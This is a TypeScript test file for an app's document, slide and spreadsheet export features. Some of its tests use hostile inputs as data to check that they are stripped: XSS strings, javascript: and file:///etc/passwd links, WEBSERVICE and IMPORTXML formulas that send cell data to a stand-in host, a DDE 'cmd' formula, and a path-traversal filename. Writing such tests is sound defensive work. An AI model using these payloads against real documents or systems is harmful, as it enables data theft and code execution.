import { existsSync, mkdirSync, readdirSync, readFileSync, writeFileSync } from 'node:fs';
import { basename, join } from 'node:path';
import { read, utils } from '@e965/xlsx';
import { strFromU8, unzipSync } from 'fflate';
import { JSDOM } from 'jsdom';
import { afterAll, beforeEach, expect, onTestFinished, test, vi } from 'vitest';
import { getAppConfig } from '#main/config/index.ts';
import { type Desktop, desktop, pageRenderer } from '#main/contracts/desktop.ts';
import { provide } from '#main/contracts/service.ts';
import { importRows } from '#main/datasets/datasets.fixture.ts';
import { datasetService, datasetTools } from '#main/datasets/index.ts';
import { getDb, sourcedClaims } from '#main/db/index.ts';
import { putAttachment } from '#main/documents/index.ts';
import { WIDE_PNG } from '#main/files/office/office.fixture.ts';
import { markdownToDocument } from '#main/lib/index.ts';
import { createPageRenderer } from '#main/platform/index.ts';
import { createHiddenPages } from '#main/platform/window/hiddenPages.ts';
import { useDataFolder } from '#main/services/dataFolder.fixture.ts';
import type { ToolExecutionContext } from '#main/tools/index.ts';
import type { ExportFormat } from '#shared/documents/index.ts';
import type { ArtifactType } from '#shared/schemas/artifact.ts';
import { createElement, marpToPresentation, type SlideParagraph } from '#shared/slides/index.ts';
import { serialOfStoredDate } from '#shared/spreadsheets/engine/cellValues.ts';
import { type Cell, columnLetter, getCellDisplayValue, type Sheet } from '#shared/spreadsheets/index.ts';
import { moveImportedFormula } from '#shared/spreadsheets/moveImportedFormula.ts';
import { BOOKS, DEFINED_NAMES, QUESTIONS } from '#shared/spreadsheets/smallBusiness.fixture.ts';
import { TavrinFormulaEngine } from '#shared/spreadsheets/TavrinFormulaEngine.ts';
import { parseSheets } from '#shared/spreadsheets/workbookText.ts';
import {
  convertWithLibreOffice,
  printedPages,
  printedText,
  testWithLibreOffice,
} from '#tests/support/libreOffice.ts';
import { useTestDatabase } from '#tests/support/testDatabase.ts';
import { artifactsRouter } from './index.ts';

useDataFolder();
useTestDatabase();

const pages = createHiddenPages({ browserPath: process.env.TAVRIN_BROWSER ?? '/usr/bin/chromium' });
afterAll(() => pages.stop());

const PICTURE = Buffer.from(WIDE_PNG, 'base64');
/** More than a browser takes as an address, and than the markdown lexer takes as a line. */
const PHOTO = Buffer.concat([PICTURE, Buffer.alloc(8_000_000)]);

const api = artifactsRouter.createCaller({});
const inData = (...names: string[]) => join(getAppConfig().userDataDir, ...names);
const pickSavePath = vi.fn<Desktop['pickSavePath']>();
const openPath = vi.fn<Desktop['openPath']>();

beforeEach(() => {
  mkdirSync(inData('desk'), { recursive: true });
  pickSavePath.mockImplementation(async ({ defaultName }) => inData('desk', defaultName));
  onTestFinished(provide(desktop, { pickSavePath, openPath } as Partial<Desktop> as Desktop));
  onTestFinished(provide(pageRenderer, createPageRenderer(pages.openHiddenPage)));
});

const create = async (type: ArtifactType, content: string | object, name = 'Offer') =>
  (
    await api.create({
      workspaceId: 'w',
      name,
      type,
      content: typeof content === 'string' ? content : JSON.stringify(content),
    })
  ).id;

async function exported(id: string, format: ExportFormat, content?: object) {
  const { filePath, warnings } = await api.export({
    id,
    format,
    content: content && JSON.stringify(content),
  });
  return { bytes: readFileSync(filePath!), warnings };
}

function attach(artifactId: string, bytes: Uint8Array = PICTURE) {
  putAttachment(getDb(), { artifactId, key: 'sign', mimeType: 'image/png', bytes });
  return `tavrin-attachment://${artifactId}/sign`;
}

function addClaim(id: string, payload: object) {
  const claim = {
    id,
    workspaceId: 'w',
    containerType: 'artifact',
    containerId: 'any',
    anchor: {},
    claimType: 'computed_value',
    renderKind: 'inline',
    textSnapshot: 'old',
    status: 'verified',
    sourceRefs: [],
    evidence: [],
    createdAt: '',
    updatedAt: '',
  };
  const computedValuePayload = { sourceType: 'duckdb', sourceId: 'd', ...payload };
  getDb()
    .insert(sourcedClaims)
    .values({ ...claim, computedValuePayload } as typeof sourcedClaims.$inferInsert)
    .run();
}

const typed = (text: string) => ({ type: 'text', text, styles: {} });
const block = (type: string, content?: object[], props = {}) => ({
  id: type,
  type,
  props,
  content,
  children: [],
});

const TYPED = [
  '2*3*4 <b>cm</b> R&amp;D __init__ a_b [x](y)',
  '2025. A good year',
  '# 1 in town',
  '- 5 degrees',
];

async function offer() {
  const id = await create('document', '');
  addClaim('total', { lastValue: 0.25, format: { kind: 'percent' } });
  addClaim('rows', { lastValue: [{ Month: 'May', Signs: 14 }] });
  const { blocks } = markdownToDocument(
    '# Signs & letters\n\nA **firm** [offer](https://a.example/?a=1&b=2).\n\n## Steps\n\n1. Measure\n   - Door\n2. Mount\n\n- [x] Paid\n\n> Kind words\n\n| Item | Price |\n|---|---|\n| Brass | 2250 |\n\n```js\nconst a = b * c;\n```',
  );
  const more = [
    ...TYPED.map((text) => block('paragraph', [typed(text)])),
    block('paragraph', [typed('Up by '), { type: 'sourcedClaimInline', props: { id: 'total' } }]),
    block('sourcedClaimBlock', undefined, { id: 'rows' }),
    block('image', undefined, { url: attach(id, PHOTO), previewWidth: 200 }),
    block('image', undefined, { url: 'https://a.example/far.png', caption: 'Far' }),
  ];
  return { id, unsaved: { schemaVersion: 1, blocks: [...blocks, ...more] } };
}

async function deck() {
  const id = await create('slides', '', 'Pitch');
  const presentation = marpToPresentation(
    '---\ntheme: dark-tech\n---\n# Signs for the bakery\n## Spring offer\n\n---\n# What you get\n- Replaced\n\n---\n# Next steps\n- Measure\n- Mount',
  );
  const paragraphs: SlideParagraph[] = [
    {
      bullet: 'disc',
      runs: [
        { text: 'Sixteen ', fontSize: 20 },
        { text: 'brass', bold: true, fontSize: 20 },
        { text: ' letters\nby hand', fontSize: 20 },
      ],
    },
    { bullet: 'disc', level: 1, runs: [{ text: 'Polished <twice>\u0007', fontFamily: 'A"&<' }] },
    {
      align: 'center',
      runs: [
        { text: 'See ' },
        { text: 'us', link: 'https://a.example/?a=1&b=2' },
        { text: ' now', link: 'javascript:alert(1)' },
      ],
    },
    { bullet: 'number', runs: [{ text: 'First' }] },
    { bullet: 'number', runs: [{ text: 'Second' }] },
  ];
  const slide = presentation.slides[1]!;
  const placed = (
    x: number,
    y: number,
    content: NonNullable<Parameters<typeof createElement>[1]>['content'],
  ) => ({
    ...createElement(presentation, { content }),
    rect: { x, y, w: 150, h: 100 },
  });
  slide.notes = 'Smile';
  slide.elements[1]!.content = { kind: 'text', paragraphs };
  slide.elements.push(
    placed(60, 400, { kind: 'image', src: attach(id) }),
    placed(240, 400, { kind: 'shape', shape: 'ellipse' }),
    placed(420, 400, { kind: 'shape', shape: 'arrow' }),
    placed(600, 400, { kind: 'image', src: 'https://a.example/far.png', originalName: 'far.png' }),
  );
  await api.update({ id, content: JSON.stringify(presentation) });
  return { id, presentation };
}

testWithLibreOffice('a text reaches paper as it was typed, by way of PDF and of Word', async () => {
  const { id, unsaved } = await offer();
  const [pdf, docx] = [await exported(id, 'pdf', unsaved), await exported(id, 'docx', unsaved)];
  expect([pdf.warnings, docx.warnings]).toEqual([
    [expect.stringContaining('Far')],
    [expect.stringContaining('Far')],
  ]);
  expect(Object.keys(unzipSync(docx.bytes)).join()).toMatch(/word\/media\/\w+\.png/);
  expect(pdf.bytes.toString('latin1')).toContain('/Subtype /Image');

  for (const printed of [pdf.bytes, ...(await convertWithLibreOffice({ 'offer.docx': docx.bytes }, 'pdf'))]) {
    const lines = (await printedText(printed)).split('\n').map((line) => line.trim().replaceAll(/\s+/g, ' '));
    expect(lines[0]).toBe('Signs & letters');
    expect(lines).toEqual(
      expect.arrayContaining([
        ...TYPED,
        'A firm offer.',
        '2. Mount',
        'Brass 2250',
        'const a = b * c;',
        'Up by 25%',
        'May 14',
      ]),
    );
    expect(lines.filter((line) => /^(Signs & letters|Offer)$/.test(line))).toHaveLength(1);
  }
  expect((await exported(id, 'md', unsaved)).bytes.toString()).toContain('](data:image/png;base64,');
});

test("a stranger's text brings no markup into an exported page", async () => {
  const id = await create('document', '', '<i>"R&D"</i>');
  const content = `<script>alert(1)</script>\n\nA <pre> <img src=x onerror=alert(1)> [a](javascript:alert(1)) [b](<java\tscript:x>) <file:///etc/passwd> [c](mailto:a@b.example) ![d](file:///x.png) ![](https://a.example/p.png?sales=9)\n\n\`\`\`"><img>\nx\n\`\`\``;
  const { filePath } = await api.export({ id, format: 'html', content });
  const { document } = new JSDOM(readFileSync(filePath!)).window;
  expect(basename(filePath!)).toBe('i R&D i.html');
  expect([document.title, document.querySelector('h1')?.textContent]).toEqual(Array(2).fill('<i>"R&D"</i>'));
  expect([...document.querySelectorAll('script, img, i, a')].map((element) => element.outerHTML)).toEqual([
    '<a href="mailto:a@b.example">c</a>',
  ]);
});

testWithLibreOffice('a deck looks alike as PDF and as PowerPoint', async () => {
  const { id, presentation } = await deck();
  const [pdf, pptx] = [await exported(id, 'pdf'), await exported(id, 'pptx')];
  expect([pdf.warnings, pptx.warnings]).toEqual(
    Array.from({ length: 2 }, () => [expect.stringContaining('far.png')]),
  );
  const parts = Object.values(unzipSync(pptx.bytes, { filter: ({ name }) => /\.(xml|rels)$/.test(name) }));
  const xml = parts.map((part) => strFromU8(part)).join();
  expect(xml).toContain('Smile');
  expect(xml).not.toContain('javascript:');

  for (const printed of [pdf.bytes, ...(await convertWithLibreOffice({ 'pitch.pptx': pptx.bytes }, 'pdf'))]) {
    expect(await printedText(printed)).toMatch(
      /•\s+Sixteen brass letters\s+by hand\s+•\s+Polished <twice>\W+See us now\s+1\.\s+First\s+2\.\s+Second/,
    );
    const pictures = await printedPages(printed);
    expect(pictures).toHaveLength(3);
    const brightness = (x: number, y: number) => pictures[1]!.brightness(x / 960, y / 960);
    // The dark ground, the ellipse, and text that names no colour.
    expect(brightness(880, 300)).toBeLessThan(40);
    expect([brightness(440, 410) < 40, brightness(440, 450) > 120], 'an arrow, not its box').toEqual([
      true,
      true,
    ]);
    expect(brightness(315, 450)).toBeGreaterThan(120);
    expect(
      Math.max(...Array.from({ length: 2000 }, (_, at) => brightness(90 + (at % 100), 126 + at / 100))),
    ).toBeGreaterThan(180);
  }
  const tall = await exported(await create('slides', { ...presentation, height: 1400 }, 'Tall'), 'pdf');
  expect(await printedPages(tall.bytes)).toHaveLength(3);
});

test('the slideshow steps by keyboard and stops at its ends', async () => {
  const { bytes } = await exported((await deck()).id, 'html');
  const { window } = new JSDOM(bytes, { runScripts: 'dangerously', pretendToBeVisual: true });
  onTestFinished(() => window.close());
  const shown = ['ArrowLeft', ' ', 'End', 'ArrowRight', 'x', 'PageUp', 'Home'].map((key) => {
    window.dispatchEvent(new window.KeyboardEvent('keydown', { key }));
    return [...window.document.querySelectorAll('.tavrin-active')].map(({ id }) => id.at(-1)).join();
  });
  expect(shown.join(' ')).toBe('1 2 3 3 3 2 1');
  expect([...window.document.links].map(({ href }) => href)).toEqual(['https://a.example/?a=1&b=2']);
});

test('a thumbnail is drawn once for each state of a deck, and goes with it', async () => {
  const { id, presentation } = await deck();
  const first = await api.getSlideThumbnail({ id });
  expect(first.cached).toBe(false);
  expect(await api.getSlideThumbnail({ id })).toEqual({ ...first, cached: true });

  attach(id, PHOTO);
  await api.update({
    id,
    content: JSON.stringify({ ...presentation, slides: presentation.slides.slice(1) }),
  });
  const second = await api.getSlideThumbnail({ id });
  expect([second.cached, second.thumbnailDataUrl === first.thumbnailDataUrl]).toEqual([false, false]);
  expect(readdirSync(inData('slide-thumbnails'))).toHaveLength(1);

  await api.update({ id, content: JSON.stringify(presentation) });
  const late = api.getSlideThumbnail({ id });
  await api.delete({ id });
  await late;
  expect(readdirSync(inData('slide-thumbnails'))).toEqual([]);
  await expect(api.getSlideThumbnail({ id: await create('note', 'a') })).rejects.toMatchObject({
    code: 'BAD_REQUEST',
  });
});

const sheetOf = (name: string, headers: string[], rows: Cell[][]): Sheet => ({
  name,
  columns: headers.map((headerName, at) => ({ field: columnLetter(at), headerName, width: 120 })),
  rows: rows.map((row) => Object.fromEntries(row.map((cell, at) => [columnLetter(at), cell]))),
});

testWithLibreOffice('LibreOffice computes from an exported workbook what Tavrin computes', async () => {
  const names = new Map(Object.entries(DEFINED_NAMES).map(([name, text]) => [name.toLowerCase(), text]));
  const formula = (text: string) => ({ formula: text, value: null });
  const imported = (cell: Cell) =>
    typeof cell === 'string' && cell.startsWith('=') ? formula(moveImportedFormula(cell, names)) : cell;
  const own = [
    '=COUNTA(Sales!B:B)',
    '=ROW()',
    '=SUM(Sales!D3:D)',
    "='Q1/Q2'!A2+ROW('Q1/Q2'!A2)",
    '=textjoin("-",TRUE,Sales!D1:D2)',
  ];
  const questions = [...QUESTIONS.map(imported), ...own.map(formula)];
  const content = {
    activeSheet: 0,
    sheets: [
      ...Object.entries(BOOKS).map(([name, [headers, ...rows]]) =>
        sheetOf(
          name,
          headers!.map((header, at) => String(header ?? columnLetter(at))),
          rows.map((row) => row.map(imported)),
        ),
      ),
      sheetOf(
        'Q1/Q2',
        ['A', 'B'],
        [
          [5, '=not a formula'],
          [formula('=A1*2'), 'bell\u0007'],
        ],
      ),
      sheetOf(
        'Answers',
        ['Answer'],
        questions.map((cell) => [cell]),
      ),
      sheetOf('answers', [], []),
    ],
  };
  const id = await create('spreadsheet', content, 'Books');
  const [judged] = await convertWithLibreOffice({ 'books.xlsx': (await exported(id, 'xlsx')).bytes }, 'xlsx');
  new TavrinFormulaEngine(content).evaluateAll();

  const comparable = (value: unknown) => {
    const plain = /^\d{4}-\d\d-\d\dT/.test(String(value)) ? serialOfStoredDate(String(value)) : value;
    return typeof plain === 'number' ? Number(plain.toPrecision(9)) : plain;
  };
  const answersIn = (bytes: Buffer) =>
    questions.map((_, at) => {
      const { t, v, w } = (read(bytes).Sheets.Answers![`A${at + 2}`] ?? {}) as Record<string, unknown>;
      return comparable(t === 'e' ? w : v);
    });
  const expected = questions.map((cell) => comparable(getCellDisplayValue(cell)));
  expect(answersIn(judged!)).toEqual(expected);

  // A preview computes nothing, and shows the results that the file holds.
  const { bytes } = await exported(id, 'xlsx', content);
  const workbook = read(bytes);
  expect(workbook.SheetNames.slice(3)).toEqual(['Q1 Q2', 'Answers', 'answers (2)']);
  expect(utils.sheet_to_json(workbook.Sheets['Q1 Q2']!, { header: 1 })).toEqual([
    [5, '=not a formula'],
    [10, 'bell'],
  ]);
  expect(workbook.Sheets.Answers![`A${questions.length + 1}`]).toMatchObject({ v: '12-250' });
});

test("a stranger's formula that would reach outside the workbook is exported as text", async () => {
  const outward = [
    '=WEBSERVICE("https://a.example/?"&B1)',
    '=IFERROR(_xlfn.webservice ("https://a.example/?"&B1),0)',
    '=WEB\u0007SERVICE("https://a.example/")',
    '=MAP(B1:B2,_xleta.WEBSERVICE)',
    '=IMAGE("https://a.example/?"&B1)',
    '=IMPORTXML("https://a.example/?"&B1,"//a")',
    '=HYPERLINK("https://a.example/?"&B1,"Details")',
    '=HYPERLINK("file://a.example/run.exe")',
    "=cmd|'/c calc'!A1",
    String.raw`='\\a.example\share\[b.xlsx]One'!A1`,
    `='a"b'!A1&WEBSERVICE(B1)&'a"b'!A1`,
  ];
  const harmless = ['=HYPERLINK("https://a.example/","Us")', '="image(a|b) [c]"&B1', '=SUM(Image!B1:B2)'];
  const rows = [...outward, ...harmless].map((formula) => [{ formula, value: 1 }, 5]);
  const sheets = [sheetOf('One', ['A', 'B'], rows), sheetOf('Image', ['A', 'B'], [[1, 2]])];
  const { bytes, warnings } = await exported(await create('spreadsheet', { activeSheet: 0, sheets }), 'xlsx');
  const sheet = read(bytes).Sheets.One!;
  expect(rows.flatMap((_, at) => sheet[`A${at + 1}`].f ?? [])).toEqual([
    'HYPERLINK("https://a.example/","Us")',
    '"image(a|b) [c]"&B1',
    "SUM('Image'!B1:B2)",
  ]);
  expect([sheet.A1.v, warnings]).toEqual([outward[0], [expect.stringContaining('as text')]]);
});

test('an export replaces only what the owner agreed to replace, and says when it cannot be written', async () => {
  const id = await create('note', 'Words', 'Kept');
  const exportTo = (path: string | null) => {
    pickSavePath.mockResolvedValueOnce(path);
    return api.export({ id, format: 'md' });
  };
  writeFileSync(inData('desk', 'mine.md'), 'Mine');
  expect(await exportTo(null)).toEqual({ filePath: null, warnings: [] });
  expect((await exportTo(inData('desk', 'mine'))).filePath).toBe(inData('desk', 'mine (1).md'));
  expect(readFileSync(inData('desk', 'mine.md'), 'utf8')).toBe('Mine');
  await exportTo(inData('desk', 'mine.md'));
  expect(readFileSync(inData('desk', 'mine.md'), 'utf8')).toBe('Words\n');
  await expect(exportTo(inData('gone', 'a.md'))).rejects.toThrow('"a.md" could not be written');
  await expect(api.export({ id, format: 'pptx' })).rejects.toMatchObject({ code: 'BAD_REQUEST' });

  await api.print({ id });
  expect(readFileSync(openPath.mock.lastCall![0], 'latin1')).toMatch(/^%PDF/);
});

test('what leaves has no markers of citations, but what only looks like one', async () => {
  const citations = [{ index: 1, metric: 'Letters: $48', tool: 'query_dataset' }];
  const content = '| Item | Price |\n| --- | --- |\n| Letters | $48 [cite:1] |\n\nType [cite:2].';
  const id = await create('document', content);
  await api.update({ id, citations });
  const { filePath } = await api.export({ id, format: 'md' });
  expect(readFileSync(filePath!, 'utf8')).toMatch(/\| \$48 +\|[^]*Type \\?\[cite:2\\?\]/);
});

test('a web page keeps its look but not the network, and an imported one leaves as it came', async () => {
  const page =
    '<!doctype html><title>T</title><style>h1{color:red}</style><h1>Prices</h1><script>draw()</script>';
  const id = await create('html', page);
  expect((await exported(id, 'html')).bytes.toString()).toMatch(
    /default-src 'none'[^]*<iframe [^>]*sandbox="allow-scripts [^]*&lt;script&gt;draw/,
  );
  expect((await exported(id, 'pdf')).warnings).toEqual([expect.stringContaining('scripts')]);

  writeFileSync(inData('desk', 'page.html'), page);
  const { files } = await api.uploadFile({
    workspaceId: 'w',
    name: 'Came',
    sourcePath: inData('desk', 'page.html'),
  });
  expect((await exported(files[0]!.id, 'html')).bytes.toString()).toBe(page);
  expect((await exported(files[0]!.id, 'md')).bytes.toString()).toBe('# Prices');

  const picture = '(https://a.example/p.png?d=4711)';
  const code = '```text\n![logo](https://b.example)\n```\n';
  const note = await create('note', `![logo]${picture}\n\n${code}`);
  const { bytes, warnings } = await exported(note, 'md');
  expect([bytes.toString(), warnings]).toEqual([
    `[Picture]${picture}\n\n${code}`,
    [expect.stringContaining('is not stored in the document')],
  ]);
});

test('an agent exports datasets into the exports folder only, and learns when rows are missing', async () => {
  const call = (input: Record<string, unknown>, workspaceId = 'w') =>
    datasetTools
      .find(({ name }) => name === 'export_excel')!
      .execute(input, { workspaceId, task: { sessionId: 'chat' } } as ToolExecutionContext) as Promise<{
      artifactId: string;
      filePath: string;
      sheets: unknown;
    }>;
  const long = await importRows(Array.from({ length: 10_001 }, (_, n) => ({ n })));
  const short = await importRows([{ note: '=1+1', at: new Date('2026-03-01T09:30:00Z'), price: 2.5 }], {
    name: 'Short',
  });
  const datasetIds = [long.datasetId, short.datasetId];

  expect(await call({ datasetIds, filename: 'a' }, 'other')).toEqual({
    error: 'Dataset not found in this project',
  });
  expect(existsSync(inData('exports'))).toBe(false);
  const result = await call({
    datasetIds,
    filename: '../../report.xlsx',
    sheetMap: { [short.datasetId]: 'orders' },
  });
  expect(result).toMatchObject({
    filePath: inData('exports', 'report.xlsx'),
    sheets: [
      { sheetName: 'Orders', rowCount: 10_000, truncated: true },
      { sheetName: 'orders (2)', rowCount: 1, truncated: false },
    ],
  });
  const { Sheets } = read(readFileSync(result.filePath));
  expect(utils.sheet_to_json<{ n: number }>(Sheets.Orders!).every(({ n }, at) => n === at)).toBe(true);
  expect(Sheets.Orders!['!autofilter']).toEqual({ ref: 'A1:A10001' });
  expect(Sheets['orders (2)']).toMatchObject({
    A2: { v: '=1+1' },
    B2: { t: 'n', w: '2026-03-01 09:30' },
    C2: { v: 2.5 },
  });

  const again = await call({ datasetId: short.datasetId, filename: 'report' });
  const document = await api.getById({ id: again.artifactId });
  expect(document).toMatchObject({
    name: 'report',
    originalName: 'report.xlsx',
    filePath: inData('exports', 'report (1).xlsx'),
  });
  expect(parseSheets(document!.content!)).toMatchObject([
    { name: 'Short', rows: [['note', 'at', 'price'], expect.arrayContaining(['2.5'])] },
  ]);
  expect((await datasetService.describe(short.datasetId)).lineageSummary[0]?.op).toBe('export');

  await api.delete({ id: again.artifactId });
  expect(readdirSync(inData('exports'))).toEqual(['report.xlsx']);
});
